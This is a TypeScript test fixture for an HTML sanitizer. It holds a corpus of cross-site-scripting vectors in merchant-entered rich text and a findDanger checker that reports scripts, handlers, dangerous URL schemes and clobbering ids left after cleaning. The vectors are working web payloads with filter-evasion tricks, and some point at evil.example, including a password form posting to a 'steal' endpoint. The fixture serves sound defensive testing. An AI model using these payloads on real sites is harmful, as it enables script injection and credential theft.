/**
 * Hostile rich text, the way a merchant (or someone who took over a merchant account) could type it into
 * an offer's rules, an activity's description or a store introduction. Every vector tries to run code
 * (`alert(...)`, or setting the page-wide flag `__xss`), submit a form, reach a javascript:/vbscript:/data:
 * address, restyle the page or clobber a global; and every one carries a harmless text that must stay
 * readable once the markup is cleaned.
 *
 * `{T}` in a vector's markup stands for its harmless text; each vector gets its own (`安全文字007`), so a
 * test can find the row a vector was rendered in.
 */

export interface XssVector {
  /** What the vector tries. */
  name: string;
  /** The markup as the server sends it. */
  html: string;
  /** Plain text inside the vector that must still be readable after cleaning. */
  text: string;
  /**
   * The markup parsed into a box is inert; it turns dangerous only when its text is parsed again, parsed
   * as a whole page, joined to other markup or handled as a string (mutation XSS, naive tag stripping,
   * body and frameset handlers). A checker of the parsed box cannot see its danger.
   */
  latent: boolean;
}

/** The flag a payload sets when it runs. */
export const XSS_FLAG = '__xss';

/**
 * One table entry, in the order the `map` at the end unpacks it. The third place takes just the
 * word `latent`, so a misspelt flag doesn't compile, and a row that leaves it out ends up with
 * `latent: false`. The harmless text isn't part of a row: it is derived from the row's place in
 * the joined list, so a row only has to put `{T}` where that text belongs.
 */
type Row = [name: string, html: string, latent?: 'latent'];

/**
 * A real tab, joined in by name because it could not be told from a blank inside a literal. URL
 * parsing drops tabs anywhere in an address, so `java`, tab, `script:` still resolves to the
 * javascript: scheme, while a plain text search for `javascript:` misses it. Between a tag name
 * and its attributes it separates just as a blank does.
 */
const TAB = '\t';
/**
 * HTML allows a line feed both after the name in an end tag and between an attribute name and its
 * equals sign. `</script` plus a line feed and `>` therefore still closes the script, and
 * `onerror`, line feed, `=` is still one handler. A pattern that expects these pieces side by side
 * sees neither.
 */
const NEWLINE = '\n';
/**
 * URL parsing strips control characters from the front of an address, so this one before
 * `javascript:` changes nothing for the browser but defeats a check that the value starts with the
 * scheme. Unlike a tab or a line feed, it would not be dropped from the middle of a scheme, which
 * is why its vector puts it first.
 */
const CTRL = '\u0001';

/** An event handler on every common element. */
const HANDLERS: Row[] = [
  ['img onerror', '<img src=x onerror="alert(__xss=1)">{T}'],
  ['img onerror, slashes for blanks', '<img/src="x"/onerror="alert(__xss=2)">{T}'],
  [
    'img onload of a data picture',
    '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="__xss=3">{T}',
  ],
  ['body onload', '<body onload="alert(__xss=4)">{T}</body>', 'latent'],
  ['body onpageshow', '<body onpageshow="__xss=5"><p>{T}</p>', 'latent'],
  ['svg onload', '<svg onload="alert(__xss=6)"></svg>{T}'],
  ['svg onload, shortest form', '{T}<svg/onload=__xss=7>'],
  ['svg animate onbegin', '<svg><animate onbegin="__xss=8" attributeName="x" dur="1s"/></svg>{T}'],
  ['iframe onload', '<iframe onload="alert(__xss=9)"></iframe>{T}'],
  ['input autofocus onfocus', '<input autofocus onfocus="__xss=10">{T}'],
  ['select autofocus onfocus', '<select autofocus onfocus="__xss=11"><option>选项</option></select>{T}'],
  ['textarea autofocus onfocus', '<textarea autofocus onfocus="__xss=12"></textarea>{T}'],
  ['keygen autofocus onfocus', '<keygen autofocus onfocus="__xss=13">{T}'],
  ['details open ontoggle', '<details open ontoggle="alert(__xss=14)"><summary>{T}</summary></details>'],
  ['video onerror', '<video src=x onerror="__xss=15"></video>{T}'],
  ['audio onerror', '<audio src=x onerror="__xss=16"></audio>{T}'],
  ['video source onerror', '<video><source src=x onerror="__xss=17"></video>{T}'],
  ['marquee onstart', '<marquee onstart="__xss=18">{T}</marquee>'],
  ['div onmouseover', '<div onmouseover="__xss=19">{T}</div>'],
  ['p onclick', '<p onclick="alert(__xss=20)">{T}</p>'],
  ['span onpointerenter', '<span onpointerenter="__xss=21">{T}</span>'],
  ['a onclick', '<a href="#" onclick="__xss=22">{T}</a>'],
  ['b onmouseover', '<b onmouseover="__xss=23">{T}</b>'],
  ['i autofocus onfocus', '<i tabindex="1" autofocus onfocus="__xss=24">{T}</i>'],
  ['u oncopy', '<u oncopy="__xss=25">{T}</u>'],
  ['h1 onclick', '<h1 onclick="__xss=26">{T}</h1>'],
  ['li onclick', '<ul><li onclick="__xss=27">{T}</li></ul>'],
  [
    'table and cell handlers',
    '<table onclick="__xss=28"><tr><td onmouseover="__xss=28">{T}</td></tr></table>',
  ],
  ['button onclick', '<button onclick="__xss=29">{T}</button>'],
  ['form onsubmit', '<form onsubmit="__xss=30"><p>{T}</p></form>'],
  ['object onerror', '<object data=x onerror="__xss=31"></object>{T}'],
  ['embed onload', '<embed src=x onload="__xss=32">{T}'],
  ['link onload', '<link rel=stylesheet href=x onload="__xss=33">{T}'],
  ['style onload', '<style onload="__xss=34"></style>{T}'],
  ['script onerror', '<script src=x onerror="__xss=35"></script>{T}'],
  ['frameset onload', '{T}<frameset onload="__xss=36"></frameset>', 'latent'],
  ['picture img onerror', '<picture><img src=x onerror="__xss=37"></picture>{T}'],
  ['dialog open onclose', '<dialog open onclose="__xss=38">{T}</dialog>'],
  ['animation start handler', '<div style="animation:k 1s" onanimationstart="__xss=39">{T}</div>'],
  ['contenteditable onblur', '<div contenteditable onblur="__xss=40">{T}</div>'],
  ['input type=image onerror', '<input type=image src=x onerror="__xss=41">{T}'],
  ['label onclick', '<label onclick="__xss=42">{T}</label>'],
  ['blockquote onclick', '<blockquote onclick="__xss=43">{T}</blockquote>'],
  ['section onscroll', '<section onscroll="__xss=44">{T}</section>'],
  ['font onmouseover', '<font color=red onmouseover="__xss=45">{T}</font>'],
  ['draggable ondragstart', '<div draggable="true" ondragstart="__xss=46">{T}</div>'],
  ['img eval of its own address', '<img src="x:alert(alt)" onerror="eval(src)" alt="__xss=47">{T}'],
  ['handler with entity-encoded parentheses', '<img src=1 onerror=alert&#x28;__xss=48&#x29;>{T}'],
  ['strong onmouseenter', '<strong onmouseenter="__xss=49">{T}</strong>'],
  ['em onauxclick', '<em onauxclick="__xss=50">{T}</em>'],
];

/** Script elements, also disguised. */
const SCRIPTS: Row[] = [
  ['script element', '{T}<script>alert(__xss=51)</script>'],
  ['script, mixed case', '{T}<ScRiPt>__xss=52</sCrIpT>'],
  ['script with a source', '{T}<script src="https://evil.example/x.js"></script>'],
  ['script split by a nested script', '{T}<scr<script>ipt>__xss=54</scr</script>ipt>', 'latent'],
  ['script inside a doubled bracket', '{T}<<script>__xss=55//<</script>'],
  ['script with a type', '{T}<script type="text/javascript">__xss=56</script>'],
  ['script as a module', '{T}<script type="module">__xss=57</script>'],
  ['script with odd spacing', '{T}<script' + TAB + '>__xss=58</script' + NEWLINE + '>'],
];

/** javascript:, vbscript: and data: addresses in every attribute that takes one. */
const ADDRESSES: Row[] = [
  ['a href javascript:', '<a href="javascript:alert(__xss=61)">{T}</a>'],
  ['a href, mixed case', '<a href="JaVaScRiPt:__xss=62">{T}</a>'],
  ['a href, leading blank', '<a href=" javascript:__xss=63">{T}</a>'],
  ['a href, tab inside the scheme', '<a href="java' + TAB + 'script:__xss=64">{T}</a>'],
  ['a href, encoded tab', '<a href="java&#x09;script:__xss=65">{T}</a>'],
  ['a href, encoded line feed', '<a href="java&#10;script:__xss=66">{T}</a>'],
  [
    'a href, decimal entities',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__xss=67">{T}</a>',
  ],
  ['a href, hex entity, padded', '<a href="&#x0006A;avascript:__xss=68">{T}</a>'],
  ['a href, padded decimal entity', '<a href="&#0000106avascript:__xss=69">{T}</a>'],
  ['a href, named colon', '<a href="javascript&colon;__xss=70">{T}</a>'],
  ['a href, control character first', '<a href="' + CTRL + 'javascript:__xss=71">{T}</a>'],
  ['a href, unicode escape in the script', '<a href="javascript:\\u0061lert(__xss=72)">{T}</a>'],
  ['a href vbscript:', '<a href="vbscript:msgbox(73)">{T}</a>'],
  ['a href livescript:', '<a href="livescript:__xss=74">{T}</a>'],
  [
    'a href data: HTML in base64',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">{T}</a>',
  ],
  ['a href data: HTML in clear', '<a href="data:text/html,<script>alert(76)</script>">{T}</a>'],
  ['area href javascript:', '<map name=m><area href="javascript:__xss=77" shape=default></map>{T}'],
  ['img src javascript:', '<img src="javascript:__xss=78">{T}'],
  ['iframe src javascript:', '<iframe src="javascript:__xss=79"></iframe>{T}'],
  ['iframe src data:', '<iframe src="data:text/html,<script>parent.__xss=80</script>"></iframe>{T}'],
  ['form action javascript:', '<form action="javascript:__xss=81"><input type=submit value=提交></form>{T}'],
  ['button formaction javascript:', '<button formaction="javascript:__xss=82">{T}</button>'],
  ['input formaction javascript:', '<input type=submit formaction="javascript:__xss=83" value=提交>{T}'],
  ['svg a xlink:href', '<svg><a xlink:href="javascript:__xss=84"><text x=0 y=20>点我</text></a></svg>{T}'],
  [
    'svg use of a data document',
    '<svg><use href="data:image/svg+xml,<svg id=x onload=__xss=85 />#x"/></svg>{T}',
  ],
  ['math href', '<math href="javascript:__xss=86"><mi>x</mi></math>{T}'],
  [
    'math maction xlink:href',
    '<math><maction actiontype="statusline" xlink:href="javascript:__xss=87">x</maction></math>{T}',
  ],
  ['object data javascript:', '<object data="javascript:__xss=88"></object>{T}'],
  ['object data data:', '<object data="data:text/html,<script>__xss=89</script>"></object>{T}'],
  ['embed src javascript:', '<embed src="javascript:__xss=90">{T}'],
  ['base href', '<base href="javascript:/">{T}'],
  ['a href with encoded parentheses', '<a href=javascript:alert&lpar;91&rpar;>{T}</a>'],
  ['a href, encoded carriage return', '<a href="jav&#x0D;ascript:__xss=92">{T}</a>'],
  ['a href, entity colon', '<a href="javascript&#58;__xss=93">{T}</a>'],
  ['video poster javascript:', '<video poster="javascript:__xss=94"></video>{T}'],
  ['blockquote cite javascript:', '<blockquote cite="javascript:__xss=95">{T}</blockquote>'],
];

/** Frames, documents in attributes, plugins and refreshes. */
const EMBEDDING: Row[] = [
  ['iframe srcdoc with a script', '<iframe srcdoc="<script>parent.__xss=101</script>"></iframe>{T}'],
  [
    'iframe srcdoc, entity encoded',
    '<iframe srcdoc="&lt;img src=x onerror=parent.__xss=102&gt;"></iframe>{T}',
  ],
  ['meta refresh to javascript:', '<meta http-equiv="refresh" content="0;url=javascript:__xss=103">{T}'],
  [
    'meta refresh to data:',
    '<meta http-equiv="refresh" content="0;url=data:text/html,<script>alert(104)</script>">{T}',
  ],
  ['meta refresh away', '<meta http-equiv="refresh" content="0;url=https://evil.example/">{T}'],
  ['object scriptlet', '<object type="text/x-scriptlet" data="https://evil.example/x.sct"></object>{T}'],
  ['embed flash', '<embed src="https://evil.example/x.swf" allowscriptaccess="always">{T}'],
  ['applet', '<applet code="X.class" codebase="https://evil.example/"></applet>{T}'],
  ['frame', '{T}<frameset><frame src="javascript:__xss=109"></frameset>', 'latent'],
  ['portal', '<portal src="https://evil.example/"></portal>{T}'],
  ['link import', '<link rel="import" href="https://evil.example/x.html">{T}'],
];

/** Forms that could collect what the merchant types. */
const FORMS: Row[] = [
  [
    'password form posting away',
    '<form action="https://evil.example/steal" method="post"><p>{T}</p><input type="password" name="pw" placeholder="请输入登录密码"><button>确定</button></form>',
  ],
  ['lone input', '<input name="phone" value="13800000000">{T}'],
  ['button that submits', '<button type="submit">{T}</button>'],
  ['select with options', '<select name="bank"><option>{T}</option></select>'],
  ['textarea', '<textarea name="note">{T}</textarea>'],
  ['isindex', '<isindex action="javascript:__xss=126" type="image">{T}'],
  ['form whose input hijacks a form field', '<form id="test"><input name="action" value="x"></form>{T}'],
];

/** Styles: attribute, element, expressions and addresses inside CSS. */
const STYLES: Row[] = [
  ['style url(javascript:)', '<p style="background:url(javascript:__xss=131)">{T}</p>'],
  ['style expression()', '<div style="width:expression(alert(132))">{T}</div>'],
  ['style behavior', '<p style="behavior:url(https://evil.example/x.htc)">{T}</p>'],
  ['style -moz-binding', '<div style="-moz-binding:url(https://evil.example/x.xml#x)">{T}</div>'],
  [
    'style covering the screen',
    '<p style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">{T}</p>',
  ],
  ['style element @import', '<style>@import "javascript:__xss=136";</style>{T}'],
  ['style element url(javascript:)', '<style>body{background:url("javascript:__xss=137")}</style>{T}'],
  ['style element hiding the app', '<style>*{display:none!important}</style>{T}'],
  ['style escaped with CSS escapes', '<p style="background:url(&#106;avascript:__xss=139)">{T}</p>'],
  ['style with comment-split expression', '<div style="xss:expr/**/ession(alert(140))">{T}</div>'],
];

/** Namespace confusion and mutation XSS: markup that changes meaning when parsed again. */
const MUTATIONS: Row[] = [
  ['noscript title break-out', '{T}<noscript><p title="</noscript><img src=x onerror=__xss=151>">'],
  ['noscript with an image', '{T}<noscript><img src=x onerror="__xss=152"></noscript>'],
  [
    'template holding a script',
    '{T}<template><script>__xss=153</script><img src=x onerror=__xss=153></template>',
  ],
  ['svg style holding an image', '{T}<svg><style><img src=x onerror="__xss=154"></style></svg>'],
  ['math style holding an image', '{T}<math><style><img src=x onerror="__xss=155"></style></math>'],
  ['svg p style break-out', '{T}<svg></p><style><a id="</style><img src=1 onerror=__xss=156>">'],
  [
    'math mtext table mglyph style',
    '{T}<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=__xss=157&gt;">',
  ],
  [
    'form math mglyph style',
    '{T}<form><math><mtext></form><form><mglyph><style></math><img src onerror=__xss=158>',
  ],
  ['svg script', '{T}<svg><script>__xss=159</script></svg>'],
  ['svg script with a data address', '{T}<svg><script href="data:,__xss=160"/></svg>'],
  ['svg foreignObject image', '{T}<svg><foreignObject><img src=x onerror="__xss=161"></foreignObject></svg>'],
  ['svg set of a handler', '{T}<svg><set attributeName="onmouseover" to="__xss=162"/></svg>'],
  [
    'svg animate of an address',
    '{T}<svg><a><animate attributeName="href" values="javascript:__xss=163"/><text y=20>点</text></a></svg>',
  ],
  ['xmp title break-out', '{T}<xmp><p title="</xmp><img src=x onerror=__xss=164>">', 'latent'],
  ['iframe content break-out', '{T}<iframe><p title="</iframe><img src=x onerror=__xss=165>">'],
  ['noembed break-out', '{T}<noembed><p title="</noembed><img src=x onerror=__xss=166>">', 'latent'],
  ['noframes break-out', '{T}<noframes><p title="</noframes><img src=x onerror=__xss=167>">', 'latent'],
  ['textarea break-out', '{T}<textarea><p title="</textarea><img src=x onerror=__xss=168>">'],
  ['title break-out', '{T}<title><p title="</title><img src=x onerror=__xss=169>">', 'latent'],
  ['comment break-out', '{T}<!--<img src="--><img src=x onerror=__xss=170//">'],
  ['bogus comment end', '{T}<!-- --!><img src=x onerror=__xss=171>-->'],
  ['CDATA in HTML', '{T}<![CDATA[><img src=x onerror=__xss=172>]]>'],
  [
    'processing instruction',
    '{T}<?xml-stylesheet href="javascript:__xss=173"?><img src=x onerror=__xss=173>',
  ],
  ['svg desc break-out', '{T}<svg><desc><img src=x onerror=__xss=174></desc></svg>'],
  [
    'math annotation-xml',
    '{T}<math><annotation-xml encoding="text/html"><img src=x onerror=__xss=175></annotation-xml></math>',
  ],
  ['plaintext swallowing the rest', '{T}<plaintext><img src=x onerror=__xss=176>', 'latent'],
];

/** Broken markup, odd quoting and spelling tricks. */
const BROKEN: Row[] = [
  ['unclosed image tag', '{T}<img src=x onerror=__xss=181//', 'latent'],
  ['unclosed attribute value', '{T}<img src="x" onerror="__xss=182', 'latent'],
  ['doubled brackets', '{T}<<img src=x onerror=__xss=183>>'],
  ['attribute break-out text', '{T}"><script>__xss=184</script>'],
  ['single-quote break-out text', "{T}'><img src=x onerror=__xss=185>"],
  ['empty quoted attribute name', '{T}<img """><script>__xss=186</script>">'],
  ['closing title first', '{T}</title><script>__xss=187</script>'],
  ['image inside a tag', '{T}<div <img src=x onerror=__xss=188>>'],
  ['upper-case tag and handler', '{T}<IMG SRC=x ONERROR=__xss=189>'],
  ['mixed-case handler', '{T}<img src=x oNeRrOr=__xss=190>'],
  ['line break before the equals sign', '{T}<img src=x onerror' + NEWLINE + '=__xss=191>'],
  ['tab before the handler', '{T}<img src=x' + TAB + 'onerror=__xss=192>'],
  ['slash before the handler', '{T}<img src="x"/onerror=__xss=193>'],
  ['entity equals sign in a handler name', '{T}<img src=x onerror&#61;__xss=194>'],
  ['handler after a quoted greater-than', '{T}<img alt=">" src=x onerror="__xss=195">'],
  ['nested quotes around a handler', '{T}<img src="x" alt="\'&quot;" onerror="__xss=196">'],
  ['mixed quotes in an address', '<a title="a\'b" href=\'javascript:alert("197")\'>{T}</a>'],
  ['markup inside an attribute', '{T}<img alt="\\"><script>__xss=198</script>" src=x>', 'latent'],
  ['double-encoded tags', '{T}&amp;lt;script&amp;gt;__xss=199&amp;lt;/script&amp;gt;', 'latent'],
  ['entity-encoded tags', '{T}&lt;img src=x onerror=__xss=200&gt;', 'latent'],
  ['unicode escape in a handler', '{T}<img src=x onerror="\\u0061lert(201)">'],
  ['hex escape in eval', '{T}<img src=x onerror="eval(\'\\x61lert(202)\')">'],
  ['full-width lookalike tags', '{T}＜script＞alert(203)＜/script＞', 'latent'],
  ['template mustache', '{T}{{constructor.constructor("alert(204)")()}}', 'latent'],
  ['null character inside a tag name', '{T}<scr\u0000ipt>__xss=205</scr\u0000ipt>', 'latent'],
  ['right-to-left override around a link', '<a href="javascript:__xss=206">\u202e{T}\u202c</a>'],
];

/** Elements whose id or name would shadow a global or a document property. */
const CLOBBERING: Row[] = [
  ['id shadowing the payload flag', '<img id="__xss" src="x">{T}'],
  ['id shadowing the map loader', '<a id="AMap" href="#">{T}</a>'],
  ['id shadowing the native bridge', '<a id="kelvaraNative">{T}</a>'],
  ['name shadowing a document method', '<img name="getElementById" src="x">{T}'],
  ['name shadowing the cookie', '<img name="cookie" src="x">{T}'],
  [
    'nested ids building a path',
    '<a id="config"></a><a id="config" name="server" href="https://evil.example/">{T}</a>',
  ],
];

/** Every vector, each with its own harmless text. */
export const XSS_CORPUS: readonly XssVector[] = [
  ...HANDLERS,
  ...SCRIPTS,
  ...ADDRESSES,
  ...EMBEDDING,
  ...FORMS,
  ...STYLES,
  ...MUTATIONS,
  ...BROKEN,
  ...CLOBBERING,
].map(([name, html, latent], i) => {
  // The number is the row's place in the joined list, counted from 1, not the number in its
  // payload. The 50 handler rows and 8 script rows come first, so the first address row has `i` =
  // 58 and gets `安全文字059`, although its payload sets 61. Inserting a row renumbers the ones after
  // it. The padding keeps one text from being the start of another: unpadded, a search for number
  // 1 would also hit 10 and 12.
  const text = `安全文字${String(i + 1).padStart(3, '0')}`;
  // A string pattern replaces the first match only, so a row must hold `{T}` once; a second one
  // would stay in the markup as typed. The double braces of the mustache row don't match the
  // pattern and come through unchanged. The text has no dollar sign, which `replace` would
  // otherwise read as a substitution code.
  return { name, html: html.replace('{T}', text), text, latent: latent === 'latent' };
});

/**
 * What in a rendered tree could run code, submit a form, leave the app, restyle the page or shadow a
 * global: one line per finding, empty when the tree is safe. Self-contained (no imports, no outside
 * names), so a browser test can hand it to the page as it is.
 */
export function findDanger(root: ParentNode): string[] {
  // Findings are collected in the order of the walk, and one element can add several. `<button
  // formaction="javascript:__xss=82">` adds three: the tag itself, the attribute by its name, and
  // the attribute again for its address. The length is therefore no count of dangerous elements;
  // only empty or not empty carries meaning.
  const found: string[] = [];
  // Tags reported for being there at all, even without attributes. Elements missing from this set,
  // such as `img`, `a`, `video` or `details`, are judged by their attributes alone, so they pass
  // once their handlers and bad addresses are gone. Entries must be lower case, because the tag is
  // lowered before the lookup. Both sets live inside the function, since a function handed to a
  // page as source text takes no module constants with it.
  const FORBIDDEN = new Set([
    'script',
    'iframe',
    'frame',
    'frameset',
    'object',
    'embed',
    'applet',
    'portal',
    'form',
    'input',
    'button',
    'textarea',
    'select',
    'keygen',
    'isindex',
    'meta',
    'base',
    'link',
    'style',
    'noscript',
    'svg',
    'math',
  ]);
  // Attributes whose value is tested for a dangerous scheme; an ordinary https or relative address
  // in them is no finding. `values`, `to`, `from` and `by` belong to SVG animation, which can
  // write an address into another element's attribute: the vector with
  // `values="javascript:__xss=163"` has no `href` of its own to catch. Names here must be lower
  // case as well.
  const ADDRESS_ATTRIBUTES = new Set([
    'href',
    'xlink:href',
    'src',
    'action',
    'formaction',
    'data',
    'poster',
    'background',
    'codebase',
    'cite',
    'srcdoc',
    'values',
    'to',
    'from',
    'by',
  ]);
  // `querySelectorAll` answers descendants only, so `root` itself and its own attributes are not
  // looked at; the caller has to pass the box around the rendered markup. The result is copied
  // into a true array because the loop below appends to it, which a NodeList does not allow.
  const all: Element[] = Array.from(root.querySelectorAll('*'));
  // The length is read again on every turn, so elements appended for a template are visited by
  // this same loop, and templates nested in them in turn. For the vector with a template holding a
  // script, the list starts with the template alone, grows to three, and yields `<script>` and
  // `<img onerror>`. With the length stored up front, both would go unnoticed.
  for (let i = 0; i < all.length; i++) {
    const el = all[i]!;
    // `localName` has no namespace prefix, so a `script` inside an `svg` matches the same entry as
    // an HTML one. The HTML parser lowers its own tag names but keeps capitals in SVG names such
    // as `foreignObject`, so lowering here makes lookups and reported names uniform.
    const tag = el.localName.toLowerCase();
    // A forbidden tag does not end the turn: its attributes are still examined, and its children
    // are in the list already. `<form onsubmit="__xss=30">` thus gives both `<form>` and `<form
    // onsubmit>`, which shows in a failed test everything that was left behind.
    if (FORBIDDEN.has(tag)) found.push(`<${tag}>`);
    // a template's content is a document of its own, rendered as soon as a script clones it
    if (tag === 'template')
      all.push(...Array.from((el as HTMLTemplateElement).content.querySelectorAll('*')));
    // The tests in this loop are independent of each other, not alternatives, so one attribute can
    // be reported under more than one of them. Nothing is removed or changed on the way, which
    // keeps the indexes into the live attribute map valid.
    for (let j = 0; j < el.attributes.length; j++) {
      const attribute = el.attributes[j]!;
      // This is the full name with any prefix, so `xlink:href` stays in one piece for the address
      // test further down. Lowering matters for SVG attributes, where the parser keeps capitals,
      // as in `attributeName`.
      const name = attribute.name.toLowerCase();
      // browsers drop blanks and control characters inside a scheme, so look at the address without them
      // eslint-disable-next-line no-control-regex
      const value = attribute.value.replace(/[\u0000-\u0020\u007f-\u009f]/g, '').toLowerCase();
      // Matching the prefix instead of a list of events covers rare handlers such as `onpageshow`
      // or `onanimationstart` without upkeep. The value plays no part, so an empty handler counts
      // too. The test is deliberately wider than what a browser would run: entities are not
      // decoded in attribute names, so `onerror&#61;__xss=194` parses to an attribute named
      // `onerror&#61;__xss`, and that is reported as well.
      if (name.startsWith('on')) found.push(`<${tag} ${name}>`);
      // These four are findings whatever they hold. A style needs no address to do harm: the
      // vector with `position:fixed` and a full width and height covers the screen without naming
      // any scheme. It follows that even `style="color:red"` is reported, so cleaned markup passes
      // only with its style attributes gone.
      if (name === 'style' || name === 'srcdoc' || name === 'http-equiv' || name === 'formaction')
        found.push(`<${tag} ${name}>`);
      // Browsers expose elements by id, and some by name, as properties of `window` or `document`,
      // so `id="config"` can stand in for a global that a script expects. With the prefix,
      // `user-content-config` meets no such name and is accepted. An empty id or name lacks the
      // prefix and is reported too.
      if ((name === 'id' || name === 'name') && !value.startsWith('user-content-'))
        found.push(`<${tag} ${name}="${attribute.value}">`);
      // The suffix test catches `href` under any prefix, not just the `xlink` one in the set.
      // Attributes outside both tests, such as `alt` or `title`, are never read as addresses, so a
      // text there that merely mentions `javascript:` is no finding.
      if (ADDRESS_ATTRIBUTES.has(name) || name.endsWith(':href')) {
        // The one kind of data: address let through: a bitmap in the `src` of an `img`.
        // `data:image/gif;base64,...` passes, while the same address in a link does not. SVG is
        // left out of the list because an SVG document can carry scripts. The semicolon is
        // required, so `data:image/png,...` with no parameter after the type is reported.
        const picture = tag === 'img' && name === 'src' && /^data:image\/(png|gif|jpe?g|webp);/.test(value);
        // The scheme is matched at the start of the squeezed, lowered value: `java`, tab,
        // `script:__xss=64` has become `javascript:__xss=64` and is caught, while an https address
        // with `javascript:` in its query is not. Entities need no handling, since the parser has
        // already decoded them in the value. The report quotes the raw attribute, so the spelling
        // that got through stays visible.
        if (/^(javascript|vbscript|livescript):/.test(value) || (value.startsWith('data:') && !picture))
          found.push(`<${tag} ${name}="${attribute.value}">`);
      }
    }
  }
  // Only elements and their attributes are walked, never text or comments. The vector of
  // entity-encoded tags parses to plain text and gives an empty list even uncleaned, so for
  // `latent` vectors an empty answer proves little and a test needs another way to check them.
  return found;
}
